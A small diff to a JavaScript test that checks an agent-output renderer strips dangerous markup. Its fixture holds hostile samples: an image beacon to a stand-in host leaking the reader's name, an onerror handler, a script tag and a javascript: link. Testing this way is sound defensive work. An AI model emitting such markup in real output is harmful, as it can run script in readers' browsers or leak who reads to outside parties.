@@ -22,7 +22,7 @@ test('what the agent writes is shown and never run, and tells no stranger who re
     [
       'A ![die](https://spy.example/die.png?who=lin) and ![](data:image/png;base64,AA).',
       '<img src="https://spy.example" onerror="run()"> <script>run()</script>',
-      '[go](javascript:run()) [there](https://shop.example)',
+      '[go](javascript:run()) [notes](notes/a.md) [there](https://shop.example)',
     ].join('\n\n'),
   );
   expect(answer.querySelector('img, script')).toBeNull();
